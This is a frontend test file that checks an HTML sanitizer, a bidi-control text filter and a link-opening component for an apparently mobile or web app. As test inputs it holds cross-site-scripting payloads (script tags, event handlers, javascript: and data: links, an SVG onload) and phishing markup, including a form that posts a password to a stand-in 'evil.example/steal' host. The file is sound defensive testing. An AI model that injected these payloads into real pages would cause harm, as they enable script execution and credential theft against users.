// @vitest-environment jsdom
import { cleanup, fireEvent, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it } from 'vitest';
import { ServiceRegistry } from '../../../core/registry/ServiceRegistry';
import { INSTALLED } from '../../../core/testing/appInfoFakes';
import { MemoryUrlLauncher } from '../../../platform/urlLauncher/MemoryUrlLauncher';
import { AppScopeContext } from '../appScope/AppScopeContext';
import { pageTestScope } from '../appScope/testing/pageTestScope';
import { sanitizeServerHtml } from './sanitizeServerHtml';
import { ServerHtml } from './ServerHtml';
import { serverText } from './serverText';

// Both suites that render look links up by role across the document, so each test has to start
// from an empty one.
afterEach(cleanup);

describe('sanitizeServerHtml', () => {
  // Each row holds a name for the case, the markup as received and the exact markup expected back.
  it.each([
    ['a script', '<script>alert(1)</script>hi', 'hi'],
    [
      'an event attribute',
      '<img src="https://cdn.example/p.png" onerror="alert(1)">',
      '<img src="https://cdn.example/p.png">',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a javascript: link hidden by a tab', '<a href=" jav&#x09;ascript:alert(1)">x</a>', '<a>x</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    [
      'a form that posts a password off-site',
      '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password"><button formaction="https://evil.example/x">Go</button></form>',
      'Go',
    ],
    [
      'an image map',
      '<map name="m"><area href="https://evil.example/" coords="0,0,999,999"></map><img usemap="#m" src="https://cdn.example/p.png">',
      '<img src="https://cdn.example/p.png">',
    ],
    ['SVG with a script', '<svg onload="alert(1)"><script>alert(1)</script></svg>ok', 'ok'],
    [
      'a full-screen overlay drawn with CSS url()',
      '<div style="position:fixed;inset:0;background:url(https://evil.example/x.png)">over</div>',
      '<div>over</div>',
    ],
    ['a style sheet', '<style>body{display:none}</style>text', 'text'],
    [
      'a refresh and a base address',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">text',
      'text',
    ],
    [
      'frames and plug-ins',
      '<iframe src="https://evil.example/"></iframe><object data="x"></object><embed src="x">',
      '',
    ],
    [
      "a link's target, classes, ids, data and aria attributes",
      '<a href="https://valdoria.example/promo" target="_top" class="navigator__page" id="root" data-x="1" aria-label="y">Promo</a>',
      '<a href="https://valdoria.example/promo">Promo</a>',
    ],
    ['direction overrides', 'Win \u202Ekpa.live\u202C <bdo dir="rtl">now</bdo>', 'Win kpa.live now'],
  ])('should take out %s', (_case, hostile, shown) => {
    // The whole string is compared, so a surviving attribute or an empty leftover tag fails the
    // case just as a surviving script would.
    expect(sanitizeServerHtml(hostile)).toBe(shown);
  });

  // The body must come back unchanged, character for character. The table is written with its
  // tbody because an HTML parser would add one. The picture keeps its data: address, although a
  // link with such an address loses its href.
  it('should keep text formatting, links and pictures', () => {
    const body =
      '<h3>Weekend</h3><p><b>Bold</b> <em>it</em> <a href="https://valdoria.example/">site</a></p>' +
      '<ul><li>one</li></ul><table><tbody><tr><td colspan="2">cell</td></tr></tbody></table>' +
      '<img src="data:image/png;base64,AAAA" alt="prize">';
    expect(sanitizeServerHtml(body)).toBe(body);
  });
});

describe('serverText', () => {
  // Each of the nine control characters stands beside a letter or a space, so the result shows
  // that only the controls go. The rupee sign and the Devanagari text lie outside the removed
  // ranges and stay.
  it('should drop embeddings, overrides and isolates and keep every other character', () => {
    expect(serverText('\u202Aa\u202Bb\u202Cc\u202Dd\u202Ee\u2066f\u2067g\u2068h\u2069 ₹ नमस्ते')).toBe(
      'abcdefgh ₹ नमस्ते',
    );
  });
});

describe('ServerHtml', () => {
  const renderBody = (html: string) => {
    // The launcher keeps the addresses it is asked to open, so the tests can read them without
    // leaving the page.
    const urlLauncher = new MemoryUrlLauncher();
    // The component gets its launcher through this scope, not as a prop, so it has to be rendered
    // inside the provider.
    const scope = pageTestScope({
      registry: new ServiceRegistry(),
      authController: undefined as never,
      urlLauncher,
      installedApp: INSTALLED,
    });
    render(
      <AppScopeContext.Provider value={scope}>
        <ServerHtml html={html} />
      </AppScopeContext.Provider>,
    );
    return urlLauncher;
  };

  // Browsers report a middle click as auxclick with button 1 and send no click for it, so the
  // component needs a handler for both events.
  it.each([
    ['a tap', 'click', 0],
    ['a middle click', 'auxclick', 1],
  ])(
    'should open a secure link outside the app on %s, and never follow an insecure one',
    (_case, type, button) => {
      // No onLinkTap is given, so both links take the default path through the address check.
      const urlLauncher = renderBody(
        '<a href="https://valdoria.example/promo">Promo</a> <a href="http://evil.example/">Prize</a>',
      );

      for (const name of ['Promo', 'Prize']) {
        // The handler sits on the wrapping element, so the event must bubble to reach it. It must
        // be cancelable too, or preventDefault would have no effect.
        const event = new MouseEvent(type, { bubbles: true, cancelable: true, button });
        // fireEvent returns false when a handler called preventDefault, which is what keeps the
        // browser from following the link.
        const isFollowed = fireEvent(screen.getByRole('link', { name }), event);
        expect(isFollowed).toBe(false);
      }
      // The http link was stopped like the other but never reached the launcher, so being stopped
      // and being opened are separate outcomes.
      expect(urlLauncher.opened).toEqual(['https://valdoria.example/promo']);
    },
  );
});
